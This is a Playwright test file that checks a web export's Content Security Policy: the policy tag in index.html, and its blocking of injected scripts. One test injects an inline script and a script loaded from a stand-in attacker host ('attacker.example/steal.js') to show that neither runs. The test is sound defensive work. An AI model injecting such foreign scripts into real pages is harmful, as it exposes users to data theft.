// The web export's content security policy: shipped in index.html, and holding against a script
// that found its way into the page.
import { expect, test } from './support/fixtures';

test('index.html carries the policy before anything it governs', async ({ page }) => {
  await page.goto('/');
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  for (const directive of [
    "default-src 'self'",
    "script-src 'self'",
    "object-src 'none'",
    "base-uri 'none'",
    'frame-src http: https:',
  ]) {
    expect(policy).toContain(directive);
  }
  const shipped = await (await page.request.get('/')).text();
  expect(shipped).toMatch(/<head><meta http-equiv="Content-Security-Policy"/);
});

test('a script slipped into the page does not run, and the browser reports it', async ({
  page,
  policyViolations,
}) => {
  await page.goto('/');
  await expect(page.getByTestId('screen.HomeMain')).toBeVisible();

  const ran = await page.evaluate(async () => {
    const inline = document.createElement('script');
    inline.textContent = 'window.__slipped = "inline"';
    document.body.appendChild(inline);
    const foreign = document.createElement('script');
    foreign.src = 'https://attacker.example/steal.js';
    document.body.appendChild(foreign);
    await new Promise((resolve) => setTimeout(resolve, 200));
    return (window as { __slipped?: string }).__slipped ?? null;
  });

  expect(ran).toBeNull();
  await expect.poll(() => policyViolations.seen.length).toBeGreaterThanOrEqual(2);
  policyViolations.take();
});
